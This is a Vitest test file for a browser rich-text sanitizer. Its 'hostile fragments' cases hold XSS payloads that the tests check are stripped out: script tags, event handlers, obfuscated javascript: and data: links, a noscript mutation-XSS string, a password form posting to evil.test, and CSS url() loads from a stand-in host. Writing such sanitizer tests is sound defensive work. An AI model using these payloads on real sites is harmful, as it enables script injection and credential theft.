// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { browserRichText } from './richtext.browser'

const ASSETS = 'https://assets.qelo.test'
/**
 * A new service for each call, so no asset address carries over from one check to the next.
 */
const clean = (markup: string, assets = ASSETS) => browserRichText().sanitize(markup, { assets })

/** The cleaned markup put into a page, as the app shows it. */
function shown(markup: string, assets = ASSETS): HTMLElement {
  const box = document.createElement('div')
  // Parsing the result again as HTML matters: markup that looks harmless as text can turn into
  // other elements on a second parse, which is what the noscript case tries.
  box.innerHTML = clean(markup, assets)
  document.body.appendChild(box)
  return box
}

/** Every address in the markup that the browser would fetch on its own. */
function fetched(box: HTMLElement): string[] {
  const out: string[] = []
  for (const el of box.querySelectorAll('*')) {
    // The list is wider than what the cleaner lets through, so an attribute that slips past it is
    // noticed here.
    for (const name of ['src', 'srcset', 'background', 'poster', 'data', 'href', 'xlink:href']) {
      const v = el.getAttribute(name)
      // The href of an A element is left out because the browser follows it only when the link is
      // pressed; links have their own check below.
      if (v !== null && !(el.tagName === 'A' && name === 'href'))
        out.push(v)
    }
    const style = el.getAttribute('style') ?? ''
    // Collects what stands between the parentheses of each url(...) in the inline style.
    for (const m of style.matchAll(/url\s*\(([^)]*)\)/gi)) out.push(m[1]!)
  }
  return out
}

describe('hostile fragments', () => {
  // Pairs of a name for the test title and the markup. Many of them would set window.__ran if
  // their code ran; the others try to load something from a foreign host.
  const hostile: Array<[string, string]> = [
    ['a script element', '<p>前言</p><script>window.__ran = 1</script>'],
    ['an event handler on a picture', `<img src="${ASSETS}/files/a.png" onerror="window.__ran = 1" onload="window.__ran = 1">`],
    ['a handler on text', '<p onclick="window.__ran=1" onmouseover="window.__ran=1">点我</p>'],
    ['a javascript: link', '<a href="javascript:window.__ran=1">协议</a>'],
    ['a javascript: link behind entities and a tab', '<a href="jav&#x09;ascript:window.__ran=1">协议</a><a href="&#106;&#97;vascript:window.__ran=1">协议</a>'],
    ['a javascript: link in upper case with spaces', '<a href="  JaVaScRiPt:window.__ran=1">协议</a>'],
    ['a data: document link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">协议</a>'],
    ['an svg with a script and a handler', '<svg onload="window.__ran=1"><script>window.__ran=1</script><image href="https://evil.test/x.png"/></svg>'],
    ['an iframe', '<iframe src="https://evil.test/" srcdoc="<script>parent.__ran=1</script>"></iframe>'],
    ['a form with a button', '<form action="https://evil.test/steal"><input name="pwd"><button formaction="https://evil.test/">提交</button></form>'],
    ['a CSS expression and an outside background', '<p style="width: expression(window.__ran=1); background: url(https://evil.test/t.png)">文字</p>'],
    ['a CSS url hidden by an escape', '<p style="background: u\\72l(https://evil.test/t.png)">文字</p>'],
    ['a style element', '<style>@import url(https://evil.test/x.css); body { display: none }</style><p>文字</p>'],
    ['an object and an embed', '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">'],
    ['a picture from another host', '<img src="https://evil.test/track.gif"><img src="//evil.test/track.gif">'],
    ['a srcset from another host', `<img src="${ASSETS}/files/a.png" srcset="https://evil.test/big.png 2x">`],
    ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">'],
    ['mutation XSS through noscript', '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>"></noscript>'],
    ['a video with a poster', '<video poster="https://evil.test/p.png" src="https://evil.test/v.mp4"></video>'],
    ['a link that is a template injection', '<a href="{{constructor.constructor(\'window.__ran=1\')()}}">文字</a>'],
  ]

  it.each(hostile)('%s: nothing runs and nothing is fetched off the asset server', (_, markup) => {
    ;(window as any).__ran = undefined
    const box = shown(markup)
    // Scripts inserted through innerHTML do not run, so __ran alone would not reveal a script that
    // survived. The patterns below look for what is left in the markup itself.
    const html = box.innerHTML
    expect(html).not.toMatch(/<(script|svg|iframe|form|input|button|style|object|embed|meta|base|video)\b/i)
    // Catches a leftover handler attribute of whatever name, such as onerror= or onclick=.
    expect(html).not.toMatch(/\son\w+=/i)
    expect(html).not.toMatch(/javascript:|expression\(|data:text/i)
    // Relative addresses count as the asset server's, since they are resolved against it;
    // "//evil.test/track.gif" would resolve to the foreign host and fail.
    for (const address of fetched(box))
      expect(new URL(address, `${ASSETS}/`).origin).toBe(ASSETS)
    // new URL has no base here and throws on a relative address, so this also requires that kept
    // links have been made absolute. The template expression in the last case becomes an ordinary
    // path on the asset server.
    for (const a of box.querySelectorAll('a[href]'))
      expect(['http:', 'https:', 'mailto:', 'tel:']).toContain(new URL(a.getAttribute('href')!).protocol)
    // Checked last, after the markup has been placed in the document.
    expect((window as any).__ran).toBeUndefined()
  })
})

describe('what stays', () => {
  it('keeps text, headings and inline styles that load nothing', () => {
    const box = shown('<h3 style="color:#3A80E9;text-align:center">关于我们</h3><p><strong>一、</strong>课程说明</p>')
    expect(box.textContent).toBe('关于我们一、课程说明')
    expect(box.querySelector('h3')!.getAttribute('style')).toContain('color')
  })

  it('keeps pictures of the asset server, resolving relative addresses against it, and loads them lazily', () => {
    const box = shown('<img src="/files/static/a.png" alt="图"><img src="files/b.png">')
    const imgs = [...box.querySelectorAll('img')]
    // Both forms lead to the root of the asset server, with and without the leading slash, because
    // the base is the bare host followed by "/".
    expect(imgs.map(i => i.getAttribute('src'))).toEqual([`${ASSETS}/files/static/a.png`, `${ASSETS}/files/b.png`])
    expect(imgs[0]!.getAttribute('alt')).toBe('图')
    expect(imgs[0]!.getAttribute('loading')).toBe('lazy')
  })

  // A data: address has no origin to compare with the asset server, so it is accepted by its form
  // alone and keeps its src unchanged.
  it('keeps an inline raster picture, which needs no request', () => {
    const box = shown('<img src="data:image/png;base64,iVBORw0KGgo=">')
    expect(box.querySelector('img')!.getAttribute('src')).toMatch(/^data:image\/png/)
  })

  it('with the app\'s own origin as asset server, keeps its pictures and drops others', () => {
    // The empty address means the page's own origin, so the first picture becomes absolute with
    // location.origin and the second, from another host, is removed.
    const box = shown('<img src="/files/a.png"><img src="https://evil.test/b.png">', '')
    expect(Array.from(box.querySelectorAll('img'), i => i.getAttribute('src'))).toEqual([`${location.origin}/files/a.png`])
  })

  it('opens links outside the app view, without handing over the app', () => {
    const box = shown('<a href="https://www.example.com/x" target="_self">官网</a><a href="/demo-pages/service.html">协议</a><a href="tel:4008001234">电话</a>')
    const [web, page, tel] = [...box.querySelectorAll('a')]
    // The markup asked for "_self"; its own target is dropped and a new one is set.
    expect(web!.getAttribute('target')).toBe('_blank')
    expect(web!.getAttribute('rel')).toBe('noopener noreferrer')
    expect(page!.getAttribute('href')).toBe(`${ASSETS}/demo-pages/service.html`)
    expect(page!.getAttribute('target')).toBe('_blank')
    expect(tel!.getAttribute('href')).toBe('tel:4008001234')
    // A phone number is handed to the device and opens no page, so it gets neither a new address
    // nor a target.
    expect(tel!.hasAttribute('target')).toBe(false)
  })

  it('keeps the text of a removed link target', () => {
    const box = shown('<a href="javascript:void 0">服务协议</a>')
    expect(box.textContent).toBe('服务协议')
    // The A element itself stays, without an address, so the sentence around it loses no words.
    expect(box.querySelector('a')!.hasAttribute('href')).toBe(false)
  })

  it('prefixes ids so that they cannot shadow the page\'s own names', () => {
    const box = shown('<p id="app" name="location">文字</p>')
    // Looked up by tag because the id has changed. An unchanged "app" could be found in place of
    // the page's own element with that id.
    expect(box.querySelector('p')!.id).not.toBe('app')
  })
})
